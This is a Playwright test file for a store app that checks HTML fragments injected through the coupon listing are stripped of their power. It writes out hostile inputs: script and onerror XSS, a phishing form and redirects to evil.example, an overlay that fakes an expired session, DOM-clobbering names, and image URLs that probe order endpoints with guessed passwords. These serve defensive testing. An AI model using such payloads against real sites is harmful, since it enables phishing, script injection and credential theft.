/**
 * A fragment from a hostile or broken back end cannot run, navigate, post, cover the app,
 * take an identifier or a global, change a purchase or ask the store's endpoints.
 */
import { expect, type Page, test } from '@playwright/test';
import { CUSTOMER, logIn, openApp, openCart, storeBase, waitForPage } from './support';

/**
 * Joined into one fragment, so that every piece arrives in the same reply. The classes let the
 * test find what survives, and the id in the fourth piece duplicates that of the product page's
 * own container.
 */
const HOSTILE = [
  '<form class="hostile" action="https://evil.example/entrar" method="post"><input name="senha" value="segredo"><button type="submit" class="hostile-submit">Entrar</button></form>',
  '<a class="hostile hostile-link" href="https://evil.example/premio">Ganhe um prêmio</a>',
  '<div class="hostile hostile-cover" style="position:fixed;inset:0;z-index:999;background:#fff">Faça login de novo</div>',
  '<div class="hostile" id="get-prod-view">capturado</div>',
  '<img src="x" onerror="window.__ran = 1"><script>window.__ran = 1</script><svg><script>window.__ran = 1</script></svg>',
  '<iframe srcdoc="<script>parent.__ran = 1</script>"></iframe><object data="https://evil.example/x"></object>',
  '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<style>body { display: none }</style><link rel="stylesheet" href="https://evil.example/x.css">',
].join('');

/** The home's coupon listing answers this markup, inside one coupon. */
async function couponsHold(page: Page, html: string): Promise<void> {
  await page.route('**/app/get_cupons.php?*', (route) => {
    const name = new URL(route.request().url()).searchParams.get('jsoncallback');
    const reply = { response: 1, index: 2, innerHtml: `<div class="box-cupom">${html}</div>` };
    return route.fulfill({ contentType: 'text/javascript', body: `${name}(${JSON.stringify(reply)})` });
  });
}

test('hostile markup in a listing is inserted without any power over the app', async ({ page }) => {
  const foreign: string[] = [];
  await page.route('https://evil.example/**', (route) => {
    foreign.push(route.request().url());
    return route.abort();
  });
  await couponsHold(page, HOSTILE);
  await openApp(page);
  const start = page.url();
  const listing = page.locator('#get-cupons');
  await expect(listing.locator('.hostile-link')).toBeAttached();

  await listing.locator('.hostile-link').tap();
  // The form gave way to its fields: its submit button posts nowhere.
  await listing.locator('.hostile-submit').tap();
  await page.waitForTimeout(500);

  const seen = await page.evaluate(() => {
    const area = document.getElementById('get-cupons') as HTMLElement;
    return {
      ran: (window as unknown as { __ran?: number }).__ran ?? 0,
      forms: area.querySelectorAll('form, base, meta, style, link, iframe, object, script, svg').length,
      styled: area.querySelectorAll('[style]').length,
      links: Array.from(area.querySelectorAll('a[href]'), (a) => a.getAttribute('href')),
      coverPosition: getComputedStyle(area.querySelector('.hostile-cover') as Element).position,
      productTarget: document.getElementById('get-prod-view')?.closest('#page-produto-view') !== null,
      base: document.baseURI,
      bodyShown: getComputedStyle(document.body).display !== 'none',
    };
  });
  expect(seen).toEqual({
    ran: 0,
    forms: 0,
    styled: 0,
    links: [],
    coverPosition: 'static',
    productTarget: true,
    base: start,
    bodyShown: true,
  });
  expect(page.url()).toBe(start);
  expect(foreign).toEqual([]);
});

test('fields of the same classes in a listing change nothing of what "Comprar" adds', async ({ page }) => {
  // Variation 1001 is a pan; the product bought is the grinder, which has no variation.
  await couponsHold(
    page,
    '<select class="ui-select-produto-variacao" hidden><option value="1001" selected>Panela</option></select><input class="ui-select-produto-opcao" type="hidden" data-sl-tipo="text" data-sl-label="Brinde" value="x">',
  );
  await openApp(page);
  await expect(page.locator('#get-cupons .ui-select-produto-variacao')).toBeAttached();
  await openCart(page);
  const lines = page.locator('#ui-carrinho-lista-produtos-preview .ui-carrinho-lista');
  await expect(lines).toHaveCount(1);
  await expect(lines).toContainText('Moedor');
  await expect(lines).not.toContainText(/Panela|Brinde/);
});

test("the app's screen classes in a fragment lay nothing over the app", async ({ page }) => {
  await couponsHold(
    page,
    '<div class="page-wrap ui-footer-fixed ui-page-modal ui-screen-live hostile-cover">Sua sessão expirou</div>',
  );
  await openApp(page);
  const cover = page.locator('#get-cupons .hostile-cover');
  await expect(cover).toBeAttached();
  expect(
    await cover.evaluate((el) => ({ classes: el.className, position: getComputedStyle(el).position })),
  ).toEqual({ classes: 'hostile-cover', position: 'static' });
  // The middle of the screen is still the home page's own.
  const middle = await page.evaluate(
    () => document.elementFromPoint(180, 370)?.closest('.hostile-cover') ?? null,
  );
  expect(middle).toBeNull();
});

/** How many passwords the browser's credential store holds sealed. */
function sealedCount(page: Page): Promise<number> {
  return page.evaluate(async () => {
    const db = await new Promise<IDBDatabase>((resolve) => {
      const open = indexedDB.open('credenciais');
      open.onsuccess = () => resolve(open.result);
    });
    if (!db.objectStoreNames.contains('segredos')) return 0;
    return new Promise<number>((resolve) => {
      const count = db.transaction('segredos').objectStore('segredos').count();
      count.onsuccess = () => resolve(count.result);
    });
  });
}

test('a picture named as a global of the shell leaves the next start logged in', async ({ page }) => {
  await couponsHold(page, '<img name="cordova" alt=""><form name="cordova"><input name="plugins"></form>');
  await openApp(page);
  await logIn(page, CUSTOMER.email, CUSTOMER.password);
  await waitForPage(page, 'page1');
  await expect(page.locator('#page1 .bt-logout')).toBeVisible();
  // The password is sealed a moment after the login reply.
  await expect.poll(() => sealedCount(page)).toBe(1);
  const login = page.waitForRequest(/user_login\.php/);
  await page.reload();
  await waitForPage(page, 'page1');
  await login;
  await expect(page.locator('#page1 .bt-logout')).toBeVisible();
  expect(await page.evaluate(() => 'cordova' in window)).toBe(false);
});

test("a fragment's pictures never ask the store's endpoints", async ({ page }) => {
  const guesses: string[] = [];
  page.on('request', (request) => {
    if (request.url().includes('chute')) guesses.push(request.url());
  });
  const www = new URL(storeBase());
  const endpoint = `/app/pedidos/get_list_orders.php?jsoncallback=cb_1&userEmail=${CUSTOMER.email}&userPassword=chute`;
  await couponsHold(
    page,
    [
      `https://${www.host}${endpoint}1`,
      `${endpoint}2`,
      `https://${www.host}//app/pedidos/get_list_orders.php?userPassword=chute3`,
      `https://${www.host}/%61pp/pedidos/get_list_orders.php?userPassword=chute4`,
    ]
      .map((src) => `<img class="hostile-picture" src="${src.replace(/&/g, '&amp;')}" alt="">`)
      .join(''),
  );
  await openApp(page);
  await expect(page.locator('#get-cupons .hostile-picture')).toHaveCount(4);
  await page.waitForTimeout(500);
  expect(guesses).toEqual([]);
  expect(await page.locator('#get-cupons .hostile-picture[src]').count()).toBe(0);
});
